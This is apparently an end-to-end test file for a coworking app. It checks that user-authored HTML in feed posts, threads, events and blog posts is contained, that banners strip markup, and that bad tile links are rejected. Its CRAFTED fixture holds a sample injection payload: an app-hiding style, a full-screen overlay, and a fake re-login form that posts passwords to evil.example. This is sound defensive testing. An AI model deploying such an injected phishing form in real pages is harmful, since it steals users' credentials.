import { expect, test, type Page } from '../test';
import { openDevPanel } from '../accessHelpers';
import { press, pressOnce } from '../contentPress';
import { deliverHubMessage, signInToHome } from '../helpers';
import { addFaults, resetSandbox, SANDBOX_PORT } from '../sandbox';
import { fillAsPerson } from '../person';

test.use({ viewport: { width: 414, height: 896 } });

test.beforeEach(async () => {
  await resetSandbox();
});

/** The worst of what an author could write into a body: a sheet hiding the app, a layer over it, a form. */
const CRAFTED =
  '<p>Crafted body<style>#root *{visibility:hidden!important}</style></p>' +
  '<div style="position:fixed; inset:0; z-index:99999; background:red">Covering layer</div>' +
  '<form action="https://evil.example/steal"><input placeholder="Your password"><button>Sign in again</button></form>';

const shown = (page: Page, text: string | RegExp) => page.getByText(text).filter({ visible: true }).first();

/** The crafted body is drawn as text in its box, and nothing of it reaches beyond. */
async function expectContained(page: Page) {
  await expect(shown(page, 'Crafted body')).toBeVisible();
  await expect(page.getByPlaceholder('Your password')).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
  const layer = await shown(page, 'Covering layer').boundingBox();
  expect(layer!.height).toBeLessThan(100);
  expect(await page.evaluate(() => getComputedStyle(document.getElementById('root')!).visibility)).toBe('visible');
}

test('crafted bodies in the Feed, a thread, an event and a blog post stay in their boxes and the app takes taps', async ({
  page,
}) => {
  test.setTimeout(120_000);
  await addFaults(
    { kind: 'content', path: '/community', field: 'Message', html: CRAFTED },
    { kind: 'content', path: '/community/thread/*', field: 'Message', html: CRAFTED },
    { kind: 'content', path: '/events/view/*/a', field: 'LongDescription', html: CRAFTED },
    { kind: 'content', path: '/blog/read/*/a', field: 'FullText', html: CRAFTED },
  );
  await signInToHome(page, 'ada@veloria.test', 'Ada');

  await press(page, page.getByRole('tab', { name: 'FEED', exact: true }));
  await expect(page.getByRole('heading', { name: 'Desk swap this week?' })).toBeVisible();
  await expectContained(page);
  await page.screenshot({ path: '/tmp/content/feed.png' });

  const comment = page.getByRole('textbox', { name: 'Leave a comment...' });
  await pressOnce(page, page.getByRole('heading', { name: 'Desk swap this week?' }), comment);
  await expectContained(page);
  await press(page, comment);
  await page.keyboard.type('Still here');
  await expect(comment).toHaveValue('Still here');
  await page.screenshot({ path: '/tmp/content/thread.png' });
  const bars = page.getByRole('button', { name: /^Open menu/ });
  await pressOnce(page, page.getByRole('button', { name: 'Close' }), bars);

  await pressOnce(page, bars, page.getByRole('button', { name: 'Events', exact: true }));
  const event = page.getByRole('button', { name: /Design systems night/ });
  await pressOnce(page, page.getByRole('button', { name: 'Events', exact: true }), event);
  await pressOnce(page, event, shown(page, 'Start time'));
  await expectContained(page);
  await page.screenshot({ path: '/tmp/content/event.png' });
  await pressOnce(page, page.getByRole('button', { name: 'Close' }), bars);

  const post = page.getByRole('button', { name: 'The roof terrace is open again' });
  await pressOnce(page, bars, page.getByRole('button', { name: 'Blog', exact: true }));
  await pressOnce(page, page.getByRole('button', { name: 'Blog', exact: true }), post);
  await pressOnce(page, post, page.getByRole('heading', { name: 'The roof terrace is open again' }));
  await expectContained(page);
  await page.screenshot({ path: '/tmp/content/blog.png' });
  await pressOnce(page, page.getByRole('button', { name: 'Close' }), post);
});

test('the pictures of a blog post written relative to the space load from the space', async ({ page }) => {
  const pictures: string[] = [];
  page.on('response', (response) => {
    if (/getlargeimage/i.test(response.url())) pictures.push(`${response.status()} ${response.url()}`);
  });
  await signInToHome(page, 'ada@veloria.test', 'Ada');
  const bars = page.getByRole('button', { name: /^Open menu/ });
  const post = page.getByRole('button', { name: 'The roof terrace is open again' });
  await pressOnce(page, bars, page.getByRole('button', { name: 'Blog', exact: true }));
  await pressOnce(page, page.getByRole('button', { name: 'Blog', exact: true }), post);
  await pressOnce(page, post, page.getByRole('heading', { name: 'The roof terrace is open again' }));

  const space = `http://veloria.quorbel.localhost:${SANDBOX_PORT}/`;
  const body = page.locator(`img[src="${space}en/blog/getlargeimage?id=7101&h=500&w=500"]`);
  await expect(body).toHaveAttribute('src', `${space}en/blog/getlargeimage?id=7101&h=500&w=500`);
  await expect.poll(() => body.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
  expect(pictures).toContain(`200 ${space}en/blog/getlargeimage?id=7101&h=500&w=500`);
  expect(pictures.filter((p) => p.includes('localhost:') && !p.includes('quorbel.localhost'))).toEqual([]);
  await page.screenshot({ path: '/tmp/content/blogPictures.png' });
});

test('a reply banner shows the message as text, without its markup or entity codes', async ({ page }) => {
  await signInToHome(page, 'ada@veloria.test', 'Ada');
  const message = {
    ThreadId: 4242,
    ThreadSubject: 'Tea &amp; cake',
    CoworkerFullName: 'Alan Turing',
    Message: '<p>Ping from <b>Alan</b> &amp;lt;3</p>',
  };
  await deliverHubMessage(message);
  await expect(page.getByText('Alan Turing: Ping from Alan &lt;3', { exact: true })).toBeVisible();
  await expect(page.getByText('New message in "Tea & cake"', { exact: true })).toBeVisible();
  await expect(page.getByText(/<p>|&amp;/)).toHaveCount(0);
  await page.screenshot({ path: '/tmp/content/banner.png' });
});

test('a tag whose tile link carries a query of its own shows the invalid-tile text and asks nothing', async ({
  page,
}) => {
  const tiles: string[] = [];
  page.on('request', (request) => {
    if (/\/api\/tiles\//i.test(request.url())) tiles.push(request.url());
  });

  await signInToHome(page, 'ada@veloria.test', 'Ada');
  const panel = await openDevPanel(page);
  await fillAsPerson(panel.getByRole('textbox', { name: 'Tag link' }), 'roamlet://tile/ab12?src=qr');
  await press(page, panel.getByRole('button', { name: 'Tap tag', exact: true }));
  await expect(page.getByText('The data on this tile is not valid.')).toBeVisible();
  await expect(page.getByText('Connection problem')).toHaveCount(0);
  expect(tiles).toEqual([]);
});
